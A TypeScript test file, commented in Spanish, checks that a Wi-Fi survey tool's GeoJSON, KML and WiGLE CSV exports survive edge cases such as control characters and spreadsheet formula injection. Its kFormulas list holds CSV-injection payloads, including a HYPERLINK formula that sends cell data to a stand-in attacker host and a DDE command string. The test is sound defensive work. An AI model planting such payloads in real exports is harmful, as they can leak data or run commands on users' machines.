// Las exportaciones en sus bordes (sin muestras, una sola, caracteres de control, un retorno suelto), leídas
// por lectores que no son los nuestros: GDAL para GeoJSON, KML y CSV, xmldom para el KML, y el CSV abierto
// como planilla por LibreOffice.

import { execFile } from "node:child_process";
import { mkdir, mkdtemp, readFile, rm, writeFile } from "node:fs/promises";
import { tmpdir } from "node:os";
import { join } from "node:path";
import { pathToFileURL } from "node:url";
import { promisify } from "node:util";
import { DOMParser, type Element } from "@xmldom/xmldom";
import { parse } from "csv-parse/sync";
import { unzipSync } from "fflate";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { buscarEnPath } from "../../scripts/chromium.mjs";
import { porGdal, relev } from "./ayuda-pruebas.ts";
import { kCabeceraWigle } from "./wigle.ts";

let lugar: string;

beforeAll(async () => {
  lugar = await mkdtemp(join(tmpdir(), "tendalia-exportar-"));
});
afterAll(async () => {
  await rm(lugar, { recursive: true, force: true });
});

const cabecera = (nombre: string, desde = "2024-05-01T10:00:00.000") =>
  JSON.stringify({
    tipo: "cabecera",
    id: `rel-${desde.replace(/[:.]/g, "-")}`,
    nombre,
    desde,
    app: "tendalia",
  });

/**
 * La muestra `i` de la cuadra de la prueba, con una red por nombre: la k-ésima es siempre de la misma casa,
 * con otra antena en cada muestra. Un nombre puede venir con sus capacidades.
 */
function muestra(
  i: number,
  ssids: (string | [string, string])[],
  extra: Record<string, unknown> = {},
): string {
  const t = Date.parse("2024-05-01T13:00:00Z") + i * 7000;
  const redes = ssids.map((s, k) => ({
    bssid: `a4:${String(k).padStart(2, "0")}:20:30:40:${String(i).padStart(2, "0")}`,
    ssid: typeof s === "string" ? s : s[0],
    nivel: -60 - k,
    frecuencia: 2437,
    visto: t,
    ...(typeof s !== "string" && { capacidades: s[1] }),
  }));
  return JSON.stringify({ t, lat: -34.6 - i * 1e-4, lon: -58.38, prec: 4.0, vel: 1.2, redes, ...extra });
}

/** Escribe el recorrido en su propio archivo y da la ruta. */
async function recorrido(nombre: string, lineas: string[]): Promise<string> {
  const ruta = join(await mkdtemp(join(lugar, "caso-")), `${nombre}.jsonl`);
  await writeFile(ruta, lineas.join("\n") + "\n");
  return ruta;
}

/** La salida de la orden en un archivo con su extensión, para que GDAL elija su lector. */
async function exportado(ruta: string, formato: string, extension: string): Promise<string> {
  const r = await relev("exportar", "--formato", formato, ruta);
  expect([r.codigo, r.errores]).toEqual([0, ""]);
  const archivo = `${ruta}.${extension}`;
  await writeFile(archivo, r.salida);
  return archivo;
}

/** El KML leído por xmldom, que ante un error corta en vez de seguir (un aviso, como el de �, sigue). */
function xmlEstricto(texto: string) {
  return new DOMParser({
    onError: (nivel, mensaje) => {
      if (nivel !== "warning") throw new Error(`${nivel}: ${mensaje}`);
    },
  }).parseFromString(texto, "text/xml");
}

// borrar la pantalla, una campana y un CSI de C1: ni una terminal ni una planilla los tiene que recibir
const kControles = "\u0001\u001b[2J\u0007\u009b1m";
const kVisibles = "\uFFFD\uFFFD[2J\uFFFD\uFFFD1m";
// XML 1.0 admite los de C1: en el KML sólo los de C0 van como �
const kEnXml = "\uFFFD\uFFFD[2J\uFFFD\u009b1m";

describe("relev exportar en los bordes, leído por GDAL y xmldom", { timeout: 30_000 }, () => {
  it.each([
    ["sin muestras", [cabecera("Vacío"), '{"tipo":"cierre","muestras":0,"descartadas":0}']],
    // las casas se cuentan, pero ninguna tiene dónde dibujarse
    ["sin ninguna posición", [cabecera("Sin posición"), muestra(0, ["Fibertel WiFi 1"], { lat: "roto" })]],
  ])("GeoJSON %s: una colección vacía, no «]}»", async (_, lineas) => {
    const archivo = await exportado(await recorrido("r", lineas), "geojson", "geojson");
    expect(JSON.parse(await readFile(archivo, "utf8"))).toEqual({ type: "FeatureCollection", features: [] });
    expect(await porGdal(archivo)).toEqual([]);
  });

  it.each([
    ["sin muestras", [cabecera("Vacío")], []],
    // una línea de un punto no es una geometría para la mayoría de los lectores: queda sólo la casa
    ["con una sola muestra", [cabecera("Una"), muestra(0, ["Fibertel WiFi 1"])], [[-58.38, -34.6]]],
  ])("KML %s: sin una línea de menos de dos puntos", async (_, lineas, casas) => {
    const archivo = await exportado(await recorrido("r", lineas), "kml", "kml");
    const xml = xmlEstricto(await readFile(archivo, "utf8"));
    expect(xml.getElementsByTagName("Document")).toHaveLength(1);
    const rasgos = await porGdal(archivo);
    expect(rasgos.map((f) => f.geometry?.type)).not.toContain("LineString");
    expect(rasgos.map((f) => f.geometry?.coordinates)).toEqual(casas);
  });

  it("WiGLE sin muestras: la línea previa y la cabecera", async () => {
    const archivo = await exportado(await recorrido("r", [cabecera("Vacío")]), "wigle", "csv");
    const texto = await readFile(archivo, "utf8");
    const filas = parse(texto, { relax_column_count: true }) as string[][];
    expect(filas.map((f) => f[0])).toEqual(["WigleWifi-1.6", "MAC"]);
    expect(filas[1]).toEqual(kCabeceraWigle);
    // GDAL, sin la línea previa: una capa sin filas con las columnas de WiGLE
    const cuerpo = join(lugar, "wigle-vacio.csv");
    await writeFile(cuerpo, texto.slice(texto.indexOf("\n") + 1));
    const { stdout } = await promisify(execFile)("ogrinfo", ["-ro", "-so", "-al", cuerpo]);
    expect(stdout).toContain("Feature Count: 0");
    expect([...stdout.matchAll(/^(\w+): String/gm)].map((m) => m[1])).toEqual(kCabeceraWigle);
  });

  describe("caracteres de control y retornos en los nombres", () => {
    let ruta: string;
    beforeAll(async () => {
      ruta = await recorrido("r", [
        cabecera(`Casa ${kControles} fin`),
        muestra(0, [`red ${kControles} fin`, "uno\rdos"]),
        muestra(1, ["otra"]),
      ]);
    });

    it("KML: bien formado, con � donde había un control de C0, en el documento y en cada casa", async () => {
      const archivo = await exportado(ruta, "kml", "kml");
      const xml = xmlEstricto(await readFile(archivo, "utf8"));
      const doc = xml.getElementsByTagName("Document")[0]!;
      expect([...doc.childNodes].find((n) => n.nodeName === "name")?.textContent).toBe(`Casa ${kEnXml} fin`);
      const casas = [...xml.getElementsByTagName("Folder")[0]!.getElementsByTagName("Placemark")];
      expect(casas.map((c) => c.getElementsByTagName("name")[0]?.textContent)).toEqual([
        `red ${kEnXml} fin`,
        // xmlbuilder2 escribe el retorno como &#13;: XML lo lee tal cual
        "uno\rdos",
      ]);
      // el lector de KML de GDAL (expat) no abre un documento con un control de C0
      const rasgos = await porGdal(archivo);
      expect(rasgos.map((f) => f.geometry?.type)).toEqual(["LineString", "Point", "Point"]);
    });

    it("WiGLE: ningún control crudo en el archivo y el retorno entre comillas", async () => {
      const archivo = await exportado(ruta, "wigle", "csv");
      const texto = await readFile(archivo, "utf8");
      expect(texto).not.toMatch(/[^\P{Cc}\t\n\r]/u);
      const [, cab, ...filas] = parse(texto, { relax_column_count: true }) as string[][];
      expect(cab).toEqual(kCabeceraWigle);
      expect(filas.map((f) => f[1])).toEqual([`red ${kVisibles} fin`, "uno\rdos", "otra"]);
      // GDAL, sin la línea previa (no es CSV de columnas): un retorno suelto fuera de comillas le cortaría la fila
      const cuerpo = join(lugar, "wigle-cuerpo.csv");
      await writeFile(cuerpo, texto.slice(texto.indexOf("\n") + 1));
      const rasgos = await porGdal(
        cuerpo,
        "X_POSSIBLE_NAMES=CurrentLongitude",
        "Y_POSSIBLE_NAMES=CurrentLatitude",
      );
      expect(rasgos.map((f) => [f.properties.SSID, f.geometry?.coordinates])).toEqual([
        [`red ${kVisibles} fin`, [-58.38, -34.6]],
        // GDAL da el salto de una celda entre comillas como \n
        ["uno\ndos", [-58.38, -34.6]],
        ["otra", [-58.38, -34.6001]],
      ]);
    });
  });
});

// Lo que una planilla tomaría por fórmula (OWASP, «CSV Injection»): cada uno tiene que llegar como texto,
// con el ' adelante, y los números que escribe la herramienta seguir siendo números.
const kFormulas = [
  '=HYPERLINK("http://atacante.example/?"&A1,"Ver detalle")',
  "+cmd|' /C calc'!A0",
  "-2+3",
  "@SUM(1+1)",
  "\t=1+1",
  "\r=1+1",
];

const soffice = buscarEnPath(["soffice"]);
if (soffice === null) {
  console.warn(
    "No encontré soffice: se salta la prueba que abre los CSV como planilla (apt-get install libreoffice-calc-nogui).",
  );
}

interface Celda {
  texto: string;
  tipo: string;
  formula: boolean;
}

/** El CSV abierto por LibreOffice (coma, comillas, UTF-8) y guardado como xlsx: las celdas de cada fila. */
async function comoPlanilla(csv: string): Promise<Celda[][]> {
  const dir = await mkdtemp(join(lugar, "planilla-"));
  const archivo = join(dir, "datos.csv");
  await writeFile(archivo, csv);
  await promisify(execFile)(
    soffice!,
    [
      // un perfil propio: dos LibreOffice con el mismo perfil no arrancan a la vez
      `-env:UserInstallation=${pathToFileURL(join(dir, "perfil")).href}`,
      "--headless",
      "--infilter=CSV:44,34,76,1",
      "--convert-to",
      "xlsx",
      "--outdir",
      dir,
      archivo,
    ],
    { timeout: 60_000 },
  );
  const zip = unzipSync(await readFile(join(dir, "datos.xlsx")));
  const xml = (nombre: string) =>
    new DOMParser().parseFromString(new TextDecoder().decode(zip[nombre]), "text/xml");
  const compartidos = [...xml("xl/sharedStrings.xml").getElementsByTagName("si")].map(
    (si) => si.textContent ?? "",
  );
  return [...xml("xl/worksheets/sheet1.xml").getElementsByTagName("row")].map((fila) => {
    // una celda vacía no está: cada una va en su columna, la de su referencia ("C4")
    const celdas: Celda[] = [];
    for (const c of fila.getElementsByTagName("c") as unknown as Iterable<Element>) {
      const letras = /^[A-Z]+/.exec(c.getAttribute("r") ?? "")![0];
      const columna = [...letras].reduce((n, l) => n * 26 + l.charCodeAt(0) - 64, 0) - 1;
      const tipo = c.getAttribute("t") ?? "n";
      const valor = c.getElementsByTagName("v")[0]?.textContent ?? "";
      celdas[columna] = {
        texto: tipo === "s" ? compartidos[Number(valor)]! : valor,
        tipo,
        formula: c.getElementsByTagName("f").length > 0,
      };
    }
    return Array.from(celdas, (c) => c ?? { texto: "", tipo: "vacía", formula: false });
  });
}

describe.skipIf(soffice === null)("el CSV abierto como planilla (LibreOffice)", { timeout: 120_000 }, () => {
  // cada casa con su nombre, oída en dos muestras; la última trae capacidades que son una fórmula
  const kRedes: [string, string][] = [...kFormulas, "casa"].map((s) => [s, s === "casa" ? "=1+2" : ""]);
  /** Lo que tiene que leer la planilla: el texto de afuera que empieza como fórmula, con el ' adelante. */
  const neutro = (s: string) => (/^[=+\-@\t\r]/.test(s) ? `'${s}` : s);
  let wigle: Celda[][];
  let territorio: Record<string, Celda[][]>;
  beforeAll(async () => {
    const carpeta = join(lugar, "planillas");
    await mkdir(carpeta);
    const ruta = join(carpeta, "rel-2024-05-01T10-00-00-000.jsonl");
    await writeFile(ruta, [cabecera("Planilla"), muestra(0, kRedes), muestra(1, kRedes)].join("\n") + "\n");
    wigle = await comoPlanilla((await relev("exportar", "--formato", "wigle", ruta)).salida);
    const base = join(lugar, "planillas.duckdb");
    expect((await relev("territorio", carpeta, "--base", base)).codigo).toBe(0);
    territorio = {};
    for (const capa of ["casas", "lecturas"]) {
      const r = await relev("territorio", "exportar", "--formato", "csv", "--capa", capa, "--base", base);
      expect([r.codigo, r.errores]).toEqual([0, ""]);
      territorio[capa] = await comoPlanilla(r.salida);
    }
  }, 120_000);

  /** Las celdas de una columna, por su nombre en la fila de la cabecera. */
  const columna = (filas: Celda[][], nombre: string) => {
    const i = filas[0]!.findIndex((c) => c.texto === nombre);
    expect(i).toBeGreaterThanOrEqual(0);
    return filas.slice(1).map((f) => f[i] ?? { texto: "", tipo: "vacía", formula: false });
  };
  const dos = <T>(x: T[]) => [...x, ...x];

  it.each([
    ["WiGLE, SSID", () => columna(wigle.slice(1), "SSID"), dos(kRedes.map(([s]) => neutro(s)))],
    ["WiGLE, AuthMode", () => columna(wigle.slice(1), "AuthMode"), dos(kRedes.map(([, c]) => neutro(c)))],
    ["territorio, casas", () => columna(territorio.casas!, "ssid"), kRedes.map(([s]) => neutro(s))],
    [
      "territorio, lecturas",
      () => columna(territorio.lecturas!, "ssid"),
      dos(kRedes.map(([s]) => neutro(s))),
    ],
  ])("%s: ninguna fórmula, cada nombre como texto con el ' adelante", (_, celdas, esperados) => {
    const lista = celdas();
    expect(lista.filter((c) => c.formula)).toEqual([]);
    // LibreOffice da el retorno de una celda como salto de línea
    const textos = lista.map((c) => c.texto.replace("\r", "\n")).sort();
    expect(textos).toEqual(esperados.map((e) => e.replace("\r", "\n")).sort());
  });

  it.each([
    ["WiGLE", () => wigle.slice(1), ["RSSI", "CurrentLatitude", "CurrentLongitude"]],
    ["territorio, casas", () => territorio.casas!, ["lat", "lon"]],
    ["territorio, lecturas", () => territorio.lecturas!, ["nivel", "lat", "lon"]],
  ])("%s: los números de la herramienta siguen siendo números negativos", (_, filas, nombres) => {
    for (const n of nombres) {
      const celdas = columna(filas(), n);
      expect(celdas.length).toBeGreaterThan(0);
      for (const c of celdas) expect([c.tipo, Number(c.texto) < 0]).toEqual(["n", true]);
    }
  });
});
